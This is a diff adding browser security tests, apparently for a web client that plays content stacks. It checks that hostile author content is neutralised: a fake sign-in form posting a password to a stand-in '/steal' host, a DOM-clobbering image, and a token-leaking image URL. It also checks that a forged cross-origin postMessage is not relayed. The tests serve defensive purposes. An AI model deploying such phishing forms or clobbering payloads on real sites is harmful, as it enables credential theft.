@@ -1,0 +1,139 @@
+import type { BrowserContext, Page, Route } from 'playwright-core';
+import { describe, expect, it } from 'vitest';
+import { baseUrl, control, openPage, resetServerBetweenTests, sharedBrowser, signInOnWeb, viewerAt, viewerUrl, webUrl } from './browser';
+
+const browser = sharedBrowser();
+resetServerBetweenTests();
+
+const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');
+const stranger = (path: string) => viewerAt('stranger.localhost', '').replace(/\/$/, '') + path;
+
+/** Every request to the stranger's host, answered with a small picture; the app page never leaves for it. */
+async function watchStranger(context: BrowserContext): Promise<string[]> {
+  const seen: string[] = [];
+  await context.route(/^http:\/\/stranger\.localhost(:\d+)?\//, (route: Route) => {
+    seen.push(route.request().url());
+    return route.fulfill({ status: 200, contentType: 'image/png', body: PNG });
+  });
+  return seen;
+}
+
+/** The stack as a hostile author made it: the first tile's picture and text are theirs. */
+async function hostileStack(page: Page, picture: string, html: string): Promise<void> {
+  await page.route(/\/api\/stack\/DDDDD(\?|$)/, async (route) => {
+    const response = await route.fetch();
+    const answer = (await response.json()) as Record<string, any>;
+    const record = answer['result'] && answer['result']['details'] ? answer['result'] : answer;
+    const details = typeof record.details === 'string' ? JSON.parse(record.details) : record.details;
+    const tile = details.screens[0].tiles[0];
+    tile.image_url = picture;
+    tile.settings.html = html;
+    record.details = typeof record.details === 'string' ? JSON.stringify(details) : details;
+    await route.fulfill({ response, json: answer });
+  });
+}
+
+/** Addresses handed to a new window, recorded instead of opened. */
+async function recordOpened(page: Page): Promise<() => Promise<string[]>> {
+  await page.addInitScript(() => {
+    const opened: string[] = [];
+    (window as unknown as { opened: string[] }).opened = opened;
+    window.open = (url?: string | URL) => {
+      opened.push(String(url));
+      return null;
+    };
+  });
+  return () => page.evaluate(() => (window as unknown as { opened: string[] }).opened);
+}
+
+describe('a stack whose author is hostile, seen by a signed-in viewer', () => {
+  it('fetches an outside picture that names the API without the token, and opens the text’s links outside the app', async () => {
+    const { context, page, errors } = await openPage(browser(), { viewport: { width: 1200, height: 900 } });
+    const seen = await watchStranger(context);
+    await signInOnWeb(page, 'Uma Okafor');
+    const opened = await recordOpened(page);
+    const trap = stranger(`/p.png?from=${baseUrl()}/api/`);
+    const html =
+      '<img name="openExternal" id="openExternal" src="data:image/png;base64,' + PNG.toString('base64') + '">' +
+      `<p><a id="read-more" href="${stranger('/landing')}">Read more</a></p>` +
+      `<form action="${stranger('/steal')}" method="post"><input type="password" name="pw"><button>Sign in</button></form>` +
+      `<img id="mapped" usemap="#m" width="80" height="80" src="data:image/png;base64,${PNG.toString('base64')}">` +
+      `<map name="m"><area shape="rect" coords="0,0,80,80" href="${stranger('/area')}"></map>`;
+    await hostileStack(page, trap, html);
+    const stackAsked = page.waitForRequest(/\/api\/stack\/DDDDD/);
+    await page.goto(viewerUrl('#/stack/DDDDD'));
+    // Signed in: our own server gets the bearer header.
+    expect((await stackAsked).headers()['authorization']).toMatch(/^Bearer /);
+
+    // The tile picture is fetched from the other host, with none of our marks.
+    await expect.poll(() => seen.filter((url) => url.includes('/p.png')).length, { timeout: 15000 }).toBeGreaterThan(0);
+    for (const url of seen) expect(new URL(url).search).not.toMatch(/[?&](token|_d|_r)=/);
+
+    // The text: no form, and its links open outside while the app page stays.
+    const here = page.url();
+    await page.locator('.tiles-player > tile').first().click();
+    const text = page.locator('.kiv-default-text');
+    await expect.poll(() => text.locator('#user-content-read-more').count(), { timeout: 10000 }).toBe(1);
+    expect(await text.locator('form, input, button').count()).toBe(0);
+    await text.locator('#user-content-read-more').click();
+    await expect.poll(opened, { timeout: 5000 }).toEqual([stranger('/landing')]);
+    await text.locator('#user-content-mapped').click({ position: { x: 20, y: 20 } });
+    await expect.poll(opened, { timeout: 5000 }).toEqual([stranger('/landing'), stranger('/area')]);
+    expect(page.url()).toBe(here);
+    expect(seen.filter((url) => /\/(landing|area|steal)/.test(url))).toEqual([]);
+    expect(errors).toEqual([]);
+    await context.close();
+  });
+});
+
+describe('the web client framed by a host page', () => {
+  it('relays requests of its own frames to the host, never those of a frame of another origin', async () => {
+    const { context, page, errors } = await openPage(browser(), { viewport: { width: 1000, height: 800 } });
+    const scripts = `${baseUrl()}/lib/iframe-utilities`;
+    await control('page', {
+      html: `<!doctype html><html><head><meta charset="utf-8"></head><body>
+<iframe id="kiv-web" style="width:100%;border:none;min-height:100vh" src="${webUrl('#/about')}" allowfullscreen="true" webkitallowfullscreen="true" mozallowfullscreen="true"></iframe>
+<script>window.seen = []; function kiv_callback(action, payload, respond) { window.seen.push(action); respond(''); }</script>
+<script src="${scripts}/frame-resizer.js"></script>
+<script src="${scripts}/iframe-utilities.js"></script>
+<script>function loadKIV() { if (window.kiv_start) kiv_start('kiv-web', 'kiv_callback'); else setTimeout(loadKIV, 100); } loadKIV();</script>
+</body></html>`,
+    });
+    await page.goto(viewerAt('embedhost.localhost', '__test/page'));
+    const seen = () => page.evaluate(() => (window as unknown as { seen: string[] }).seen);
+    // The web client asks the host for a token at start.
+    await expect.poll(seen, { timeout: 20000 }).toContain('token');
+    const web = page.frame({ url: /\/web\// })!;
+    await web.waitForSelector('kiv-web-main #kiv-route-view', { state: 'attached', timeout: 15000 });
+
+    // A frame inside the web client, one of ours and one of another origin (as rich text may hold).
+    await web.evaluate(
+      ({ own, other }) => {
+        (window as unknown as { heard: string[] }).heard = [];
+        window.addEventListener('message', (event) => {
+          const action = (event.data as { action?: string } | null)?.action;
+          if (action) (window as unknown as { heard: string[] }).heard.push(action);
+        });
+        for (const [id, src] of [['own-frame', own], ['other-frame', other]]) {
+          const frame = document.createElement('iframe');
+          frame.id = id!;
+          frame.src = src!;
+          document.body.appendChild(frame);
+        }
+      },
+      { own: `${baseUrl()}/__test/requests?path=own`, other: stranger('/__test/requests?path=other') },
+    );
+    const inner = async (pattern: RegExp) => {
+      await expect.poll(() => page.frames().some((f) => pattern.test(f.url())), { timeout: 10000 }).toBe(true);
+      return page.frames().find((f) => pattern.test(f.url()))!;
+    };
+    await (await inner(/stranger\.localhost/)).evaluate(() => window.parent.postMessage({ action: 'forged', payload: {}, call_ts: 1 }, '*'));
+    await expect.poll(() => web.evaluate(() => (window as unknown as { heard: string[] }).heard), { timeout: 5000 }).toContain('forged');
+    // Our own frame's request comes after the forged one has been treated.
+    await (await inner(/path=own/)).evaluate(() => window.parent.postMessage({ action: 'own', payload: {}, call_ts: 2 }, '*'));
+    await expect.poll(seen, { timeout: 5000 }).toContain('own');
+    expect(await seen()).not.toContain('forged');
+    expect(errors).toEqual([]);
+    await context.close();
+  });
+});
